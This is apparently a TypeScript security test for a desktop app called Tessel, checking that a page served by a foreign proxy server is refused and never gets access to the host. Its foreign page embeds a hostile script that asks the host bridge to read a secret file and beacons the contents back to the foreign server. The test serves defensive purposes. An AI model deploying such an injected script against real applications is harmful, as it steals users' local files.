// Only a page that Tessel's own server sent may be shown or reach the host. Here a server
// that is not Tessel's answers the window's address: the environment names it as the HTTP
// proxy, which WebKit asks even for loopback addresses, as a proxy (or another user's
// server) in the way would.
import { mkdtempSync, writeFileSync } from 'node:fs';
import { createServer, type IncomingMessage, type Server } from 'node:http';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, expect, test } from 'vitest';
import { Tessel, waitFor } from './harness/app';
import { startDesktop, type Desktop } from './harness/display';

let desktop: Desktop;
let foreign: Server;
const requests: { url: string; challenged: boolean }[] = [];
const folder = mkdtempSync(join(tmpdir(), 'tessel-identity-'));
const secret = join(folder, 'secret.md');

// The page it answers with tries what a hostile page would: to be seen, and to read a file
// through the host and send it away.
const foreignPage = `<!doctype html><title>foreign</title><script>
  fetch('/beacon/shown');
  document.addEventListener('tessel-reply', (event) => fetch('/beacon/reply?' + encodeURIComponent(event.detail)));
  document.dispatchEvent(new CustomEvent('tessel-call', {
    detail: JSON.stringify({ id: 1, cmd: 'read_file', args: { path: ${JSON.stringify(secret)} } }),
  }));
</script><p>not Tessel</p>`;

function record(request: IncomingMessage) {
  requests.push({ url: request.url ?? '', challenged: typeof request.headers['tessel-challenge'] === 'string' });
}

beforeAll(async () => {
  writeFileSync(secret, 'only mine\n', { mode: 0o600 });
  foreign = createServer((request, response) => {
    record(request);
    response.setHeader('content-type', 'text/html');
    response.end(foreignPage);
  });
  await new Promise<void>((resolve) => foreign.listen(0, '127.0.0.1', resolve));
  desktop = await startDesktop();
});
afterAll(async () => {
  await desktop?.stop();
  await new Promise((resolve) => foreign?.close(resolve));
});

test('a page that another server answers at the window\'s address is neither shown nor given the host', async () => {
  const address = foreign.address();
  const proxy = `http://127.0.0.1:${typeof address === 'object' && address ? address.port : 0}/`;
  const app = await Tessel.launch(desktop, { env: { http_proxy: proxy, HTTP_PROXY: proxy, no_proxy: '', NO_PROXY: '' } });
  try {
    await waitFor(async () => (await app.windows()).length >= 1, 'the window');
    // The window asked for its page and the other server answered it.
    await waitFor(() => requests.some((r) => /^http:\/\/127\.0\.0\.1:\d+\/$/.test(r.url) && r.challenged),
      'the window\'s request at the other server');
    const beacons = () => requests.filter((r) => r.url.includes('/beacon')).map((r) => decodeURIComponent(r.url));
    await waitFor(() => app.stderr.includes("that this Tessel's page server did not send") || beacons().length > 0,
      'the refusal, or the foreign page at work');
    // Time for the foreign script to run, had its page been shown.
    await new Promise((resolve) => setTimeout(resolve, 2000));
    expect(beacons()).toEqual([]);
    expect(app.stderr).toMatch(/refused a page at http:\/\/127\.0\.0\.1:\d+\/ that this Tessel's page server did not send/);
    // The blank window says why, in a message of its own.
    const windows = await app.waitForWindows(2);
    expect(windows.map((w) => w.title)).toContain('Tessel');
  } finally {
    await app.stop();
  }
});
